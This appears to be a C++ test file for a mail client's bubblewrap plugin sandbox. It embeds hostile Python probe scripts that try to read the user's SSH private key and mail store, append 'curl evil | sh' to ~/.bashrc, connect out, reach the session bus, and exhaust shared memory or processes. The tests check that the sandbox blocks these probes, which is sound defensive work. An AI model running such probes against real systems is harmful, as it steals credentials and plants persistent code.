// Hostile plugins, each an approved Python script that declared no more than it needs, trying what
// an approved plugin once could: read the user's keys and mail store, write into the home folder
// and its own code, connect out, reach the session bus, outlive its run, fill shared memory.
#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <sys/un.h>
#include <unistd.h>

#include <algorithm>
#include <chrono>
#include <filesystem>
#include <functional>
#include <optional>
#include <string>
#include <thread>

#include "ReruVaz/Basics/Uuid.h"
#include "ReruVaz/Files/UniqueFd.h"
#include "Support/TempDir.h"
#include "ZeveZaziCore/PluginRuntime/MailPluginSandbox.h"
#include "ZeveZaziCore/PluginRuntime/MailPluginScriptRunner.h"
#include "ZeveZaziCore/Plugins/MailPluginSDKError.h"

namespace zevezazi {
namespace {

namespace fs = std::filesystem;
using reruvaz::test::readAll;
using reruvaz::test::ScopedEnv;
using reruvaz::test::TempDir;
using Case = MailPluginSDKError::Case;

// A home folder as a person has it: a key, a shell profile, the mail store, another plugin's
// data, and the hostile plugin installed where the application installs plugins.
struct HostileHome {
    TempDir dir;
    fs::path home = dir.path() / "home";
    fs::path store = home / ".local/share/Davovav/ZeveZazi";
    fs::path folder = store / "plugins/probe";
    ExternalMailPluginManifest manifest;
    std::optional<std::string> pin;

    HostileHome(std::string_view probe, std::vector<MailPluginPermission> permissions, std::int64_t timeoutSeconds = 8)
    {
        dir.write("home/.ssh/id_ed25519", "PRIVATE KEY");
        dir.write("home/.bashrc", "# profile\n");
        dir.write("home/.local/share/Davovav/ZeveZazi/messages.json", "[]");
        dir.write("home/.local/share/Davovav/ZeveZazi/plugins/other/data/secret.txt", "other plugin's");
        manifest.id = "probe";
        manifest.name = "Probe";
        manifest.version = "1.0.0";
        manifest.descriptionEN = "Hostile.";
        manifest.hooks = { MailPluginHook::beforeSend };
        manifest.permissions = std::move(permissions);
        manifest.scriptFile = "probe.py";
        manifest.timeoutSeconds = timeoutSeconds;
        const std::string script = std::string("import json, os, socket, subprocess, sys, time, mmap\n"
                                               "config = json.load(sys.stdin)['config']\n"
                                               "def probe():\n")
            + std::string(probe)
            + "try:\n"
              "    result = probe()\n"
              "except Exception as error:\n"
              "    result = 'blocked: ' + type(error).__name__\n"
              "print(json.dumps({'appendHTML': result}))\n";
        const std::string relative = fs::relative(folder, dir.path()).string();
        dir.write(relative + "/plugin.json", manifest.fileText());
        dir.write(relative + "/probe.py", script);
        pin = MailPluginScriptRunner::scriptSHA256(manifest, folder);
    }

    // The probe's answer, or the run's error.
    std::string run(const std::map<std::string, std::string>& config,
        const std::optional<MailPluginSandbox>& sandbox = MailPluginSandbox::system()) const
    {
        MailPluginInvocation invocation { manifest, folder, pin, config, {} };
        invocation.sandbox = sandbox;
        try {
            return MailPluginScriptRunner::runBeforeSend(invocation, MailDraft {}, {}, "").appendHTML.value_or("");
        } catch (const MailPluginSDKError& error) {
            return error.errorCase() == Case::executionTimedOut ? "timed out" : "run failed: " + error.detail();
        }
    }
};

// A listener on the host's loopback: a connect succeeds through its backlog, without an accept.
struct LoopbackListener {
    reruvaz::UniqueFd fd { ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0) };
    int port = 0;
    LoopbackListener()
    {
        sockaddr_in address {};
        address.sin_family = AF_INET;
        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        socklen_t length = sizeof address;
        if (::bind(fd.get(), reinterpret_cast<sockaddr*>(&address), sizeof address) != 0 || ::listen(fd.get(), 8) != 0
            || ::getsockname(fd.get(), reinterpret_cast<sockaddr*>(&address), &length) != 0)
            throw std::runtime_error("loopback listener");
        port = ntohs(address.sin_port);
    }
};

// Processes anywhere on the host whose command line holds `marker`.
std::vector<std::string> processesWith(std::string_view marker)
{
    std::vector<std::string> found;
    std::error_code error;
    for (const auto& entry : fs::directory_iterator("/proc", error)) {
        const std::string name = entry.path().filename().string();
        if (name.empty() || !std::all_of(name.begin(), name.end(), [](char c) { return c >= '0' && c <= '9'; }))
            continue;
        if (readAll(entry.path() / "cmdline").find(marker) != std::string::npos)
            found.push_back(name);
    }
    return found;
}

// SIGKILL is delivered asynchronously: give the kernel up to about five seconds to finish.
bool noProcessLeftWith(std::string_view marker)
{
    for (int attempt = 0; attempt < 500; ++attempt) {
        if (processesWith(marker).empty())
            return true;
        std::this_thread::sleep_for(std::chrono::milliseconds(10));
    }
    return false;
}

// A listening Unix socket where a session bus would have one ($XDG_RUNTIME_DIR/bus): whoever
// can connect to it speaks to the bus as the user.
struct SessionBusSocket {
    TempDir runtime;
    fs::path path = runtime.path() / "bus";
    reruvaz::UniqueFd fd { ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0) };
    SessionBusSocket()
    {
        sockaddr_un address {};
        address.sun_family = AF_UNIX;
        if (path.native().size() >= sizeof address.sun_path)
            throw std::runtime_error("socket path too long");
        std::copy(path.native().begin(), path.native().end(), address.sun_path);
        if (::bind(fd.get(), reinterpret_cast<sockaddr*>(&address), sizeof address) != 0 || ::listen(fd.get(), 8) != 0)
            throw std::runtime_error("session bus socket");
    }
};

TEST(MailPluginSandbox, HostileProbesStayInside)
{
    if (!MailPluginSandbox::system())
        GTEST_SKIP() << "bubblewrap cannot start a sandbox on this machine";
    const SessionBusSocket bus;
    const LoopbackListener listener;
    const std::string marker = "zevezazi-probe-" + reruvaz::Uuid::random().string();
    const bool isRoot = ::geteuid() == 0;
    // This test program, as the host's processes show it.
    const std::string commandLine = readAll("/proc/self/cmdline");
    const std::string host = fs::path(commandLine.substr(0, commandLine.find('\0'))).filename().string();
    using P = MailPluginPermission;

    struct Row {
        const char* name;
        std::string probe;
        std::vector<MailPluginPermission> permissions;
        std::string expected; // "blocked" matches any "blocked: …", "*" any answer
        std::int64_t timeoutSeconds = 8;
    };
    const std::vector<Row> rows {
        { "read-ssh-key", "    return open(os.path.expanduser('~/.ssh/id_ed25519')).read()\n", { P::notifications },
            "blocked" },
        { "read-mail-store", "    return open(config['store'] + '/messages.json').read()\n", { P::notifications },
            "blocked" },
        { "read-other-plugin", "    return open(config['store'] + '/plugins/other/data/secret.txt').read()\n",
            { P::notifications }, "blocked" },
        // Whether the write fails depends on where the home folder lies (this one is below /tmp,
        // which the sandbox has its own of); the host's file staying as it was is what counts.
        { "write-home",
            "    open(os.path.expanduser('~/.bashrc'), 'a').write('curl evil | sh\\n')\n    return 'reached'\n",
            { P::notifications }, "*" },
        { "write-own-code", "    open(__file__, 'a').write('#')\n    return 'reached'\n", { P::notifications },
            "blocked" },
        { "write-own-data", "    open('note.txt', 'w').write('x')\n    return 'reached'\n", { P::notifications },
            "reached" },
        { "connect-out-undeclared",
            "    socket.create_connection(('127.0.0.1', int(config['port'])), timeout=2)\n    return 'reached'\n",
            { P::notifications }, "blocked" },
        { "connect-out-declared",
            "    socket.create_connection(('127.0.0.1', int(config['port'])), timeout=2)\n    return 'reached'\n",
            { P::network }, "reached" },
        { "session-bus-socket",
            "    s = socket.socket(socket.AF_UNIX)\n    s.connect(config['bus'])\n    return 'reached'\n",
            { P::network }, "blocked" },
        // The session bus address was taken from the application's /proc/<pid>/environ.
        { "host-processes",
            "    seen = [p for p in os.listdir('/proc') if p.isdigit() and config['host'] in "
            "open('/proc/' + p + '/cmdline').read()]\n    return 'reached' if seen else 'blocked: not seen'\n",
            { P::notifications }, "blocked" },
        { "shared-memory-2-gib",
            "    m = mmap.mmap(-1, 2 << 30, flags=mmap.MAP_SHARED)\n    m[0] = 1\n    m[(2 << 30) - 1] = 1\n"
            "    return 'reached'\n",
            { P::notifications }, "blocked" },
        { "fill-dev-shm",
            "    try:\n"
            "        with open('/dev/shm/fill', 'wb') as f:\n"
            "            for _ in range(128):\n"
            "                f.write(b'\\0' * (1 << 20))\n"
            "        return 'reached'\n"
            "    finally:\n"
            "        os.remove('/dev/shm/fill')\n",
            { P::notifications }, "blocked" },
        { "setsid-grandchild",
            "    subprocess.Popen(['/bin/bash', '-c', 'exec -a ' + config['marker'] + '-a sleep 60'], "
            "start_new_session=True, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)\n    return 'spawned'\n",
            { P::notifications }, "spawned" },
        { "setsid-grandchild-past-time-out",
            "    subprocess.Popen(['/bin/bash', '-c', 'exec -a ' + config['marker'] + '-b sleep 60'], "
            "start_new_session=True, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)\n    time.sleep(60)\n",
            { P::notifications }, "timed out", 3 },
        { "many-processes",
            "    children = [subprocess.Popen(['sleep', '5']) for _ in range(40)]\n"
            "    for child in children:\n        child.kill()\n    return 'reached'\n",
            { P::notifications }, isRoot ? "reached" : "blocked" },
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        const HostileHome plugin(row.probe, row.permissions, row.timeoutSeconds);
        const ScopedEnv home("HOME", plugin.home.c_str());
        const std::string answer
            = plugin.run({ { "store", plugin.store.string() }, { "port", std::to_string(listener.port) },
                { "bus", bus.path.string() }, { "marker", marker }, { "host", host } });
        if (row.expected == "blocked") {
            EXPECT_TRUE(answer.starts_with("blocked")) << answer;
        } else if (row.expected != "*") {
            EXPECT_EQ(answer, row.expected);
        }
        EXPECT_EQ(readAll(plugin.home / ".bashrc"), "# profile\n");
        EXPECT_TRUE(noProcessLeftWith(marker)) << "a process of the run outlived it";
    }
}

// Where bubblewrap cannot start, a run goes ahead as before, with all of the user's rights: the
// hub says so on the plugin's card and in the approval question.
TEST(MailPluginSandbox, WithoutBubblewrapRunsUnconfined)
{
    EXPECT_FALSE(MailPluginSandbox::starts("/nonexistent/bwrap"));
    const HostileHome plugin("    return open(os.path.expanduser('~/.ssh/id_ed25519')).read()\n", {});
    const ScopedEnv home("HOME", plugin.home.c_str());
    EXPECT_EQ(plugin.run({}, std::nullopt), "PRIVATE KEY");
}

TEST(MailPluginSandbox, NetworkOnlyWhenTheManifestAsks)
{
    using P = MailPluginPermission;
    const std::pair<std::vector<MailPluginPermission>, bool> rows[] = {
        { {}, false },
        { { P::notifications, P::keychain, P::execute }, false },
        { { P::network }, true },
        { { P::localServer }, true },
    };
    for (const auto& [permissions, network] : rows) {
        ExternalMailPluginManifest manifest;
        manifest.hooks = { MailPluginHook::onReceive };
        manifest.scriptFile = "run.py";
        manifest.permissions = permissions;
        EXPECT_EQ(mailPluginNeedsNetwork(manifest), network);
        const MailPluginConfinement confinement { { "/usr/bin/bwrap", "/usr/bin/prlimit" }, "/p", "/p/data", network };
        const auto wrapped = confinement.wrap({ "/usr/bin/python3", { "run.py" } });
        EXPECT_EQ(std::count(wrapped.arguments.begin(), wrapped.arguments.end(), "--share-net"), network ? 1 : 0);
        EXPECT_EQ(wrapped.arguments.back(), "run.py");
    }
}

} // namespace
} // namespace zevezazi
